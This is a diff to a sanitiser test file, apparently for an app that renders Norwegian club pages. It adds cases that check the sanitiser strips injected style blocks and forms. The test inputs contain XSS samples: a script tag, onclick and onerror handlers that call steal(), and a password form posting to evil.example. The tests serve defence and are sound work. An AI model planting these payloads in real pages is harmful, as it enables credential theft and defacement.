@@ -28,6 +28,13 @@ it.each<[string, unknown, { title: string; body: string }]>([
   ['a page', { error: false, content: { title: 'Om klubben', content: '<h2>Klubben</h2><p>Stiftet 1962</p>' } }, { title: 'Om klubben', body: '<h2>Klubben</h2><p>Stiftet 1962</p>' }],
   ['a page with a script', { content: { title: 'T', content: '<p>Tekst</p><script>alert(1)</script>' } }, { title: 'T', body: '<p>Tekst</p>' }],
   ['a page with a handler', { content: { title: 'T', content: '<p onclick="steal()">Tekst <img src="x" onerror="steal()"></p>' } }, { title: 'T', body: '<p>Tekst <img src="x"></p>' }],
+  // A page's style would restyle (or blur) the whole app; a form would post a password elsewhere.
+  ['a page with a style', { content: { title: 'T', content: '<style>ion-app{filter:blur(8px)}</style><p>Tekst</p>' } }, { title: 'T', body: '<p>Tekst</p>' }],
+  [
+    'a page with a password form posting elsewhere',
+    { content: { title: 'T', content: '<p>Logg inn</p><form action="https://evil.example/steal" method="post"><input type="password" name="p"></form>' } },
+    { title: 'T', body: '<p>Logg inn</p>' },
+  ],
   ['an unknown code name (no title)', { error: false, content: {} }, { title: '...', body: '...' }],
   ['an empty title', { content: { title: '', content: '<p>x</p>' } }, { title: '...', body: '...' }],
   ['a refused answer', { error: true, code: 904, content: { title: 'T', content: 'x' } }, { title: '...', body: '...' }],
